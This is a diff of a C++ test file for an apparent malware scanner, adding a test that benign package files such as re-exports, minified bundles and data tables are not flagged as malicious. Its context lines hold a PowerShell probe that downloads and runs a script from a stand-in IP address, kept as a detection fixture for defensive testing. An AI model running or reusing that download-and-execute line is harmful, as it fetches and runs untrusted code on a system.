@@ -102,6 +102,39 @@ TEST(BuiltinModels, OrdinaryFilesStayCleanWithoutAModelLevel) {
   }
 }
 
+// What installed packages are full of: one-line re-exports, constants modules,
+// minified bundles, packed data tables and the list of the platform's modules.
+TEST(BuiltinModels, PackageFilesAreNotMalicious) {
+  const Engine e = *NewDefault();
+  const std::pair<std::string, std::string> files[] = {
+      {"sinh.js", "module.exports = require(\"core-js-pure/features/math/sinh\");"},
+      {"with.js", "module.exports = require('../../../full/array/virtual/with');\n"},
+      {"constants.js",
+       "\"use strict\";\nObject.defineProperty(exports, \"__esModule\", { value: true });\n"
+       "exports.RE_SUBNET_STRING = exports.RE_ADDRESS = exports.GROUPS = exports.BITS = void 0;\nexports.BITS = 32;\n"
+       "exports.GROUPS = 4;\nexports.RE_ADDRESS = /^(25[0-5]|2[0-4][0-9]|1[0-9][0-9]|[1-9]?[0-9])\\.(25[0-5]|2[0-4][0-9]|"
+       "1[0-9][0-9]|[1-9]?[0-9])$/g;\nexports.RE_SUBNET_STRING = /\\/\\d{1,2}$/;\n//# sourceMappingURL=constants.js.map"},
+      {"index.min.js",
+       "var y=Object.defineProperty;var u=(t,r)=>{for(var e in r)y(t,e,{get:r[e],enumerable:!0})};var i={};"
+       "u(i,{isexe:()=>C,sync:()=>A});import{statSync as w}from\"node:fs\";import{stat as S}from\"node:fs/promises\";"
+       "var C=async(t,r={})=>{let{ignoreErrors:e=!1}=r;try{return d(await S(t),r)}catch(s){let o=s;"
+       "if(e||o.code===\"EACCES\")return!1;throw o}};\n"},
+      {"builtin-modules.json",
+       "[\n  \"assert\",\n  \"buffer\",\n  \"child_process\",\n  \"cluster\",\n  \"crypto\",\n  \"dgram\",\n"
+       "  \"dns\",\n  \"fs\",\n  \"http\",\n  \"https\",\n  \"net\",\n  \"os\",\n  \"path\",\n  \"zlib\"\n]\n"},
+      {"aac.js",
+       "module.exports={A:{A:{\"1\":\"F A B\",\"2\":\"J D E 6B\"},B:{\"1\":\"C K L G M N O P Q R S T U V W X\"},"
+       "C:{\"2\":\"7B qB I r J D E F A B C K L G M N O s t u 8B 9B\"}},B:6,C:\"AAC audio file format\",D:true};"},
+      {"Arabic.js",
+       "const set = require('regenerate')(0xFDCF, 0x1EE24, 0x1EE27, 0x1EE39);\n"
+       "set.addRange(0x600, 0x604).addRange(0x606, 0x60B).addRange(0x60D, 0x61A);\nexports.characters = set;\n"},
+  };
+  for (const auto& [name, text] : files) {
+    SCOPED_TRACE(name);
+    EXPECT_NE(analyzeText(e, text, "/usr/share/nodejs/pkg/" + name).Verdict, "malicious");
+  }
+}
+
 TEST(BuiltinModels, APowerShellProbeStillTripsARule) {
   const std::string probe =
       "$c = New-Object Net.WebClient\nIEX $c.DownloadString('http://192.0.2.10/p.ps1')\n"
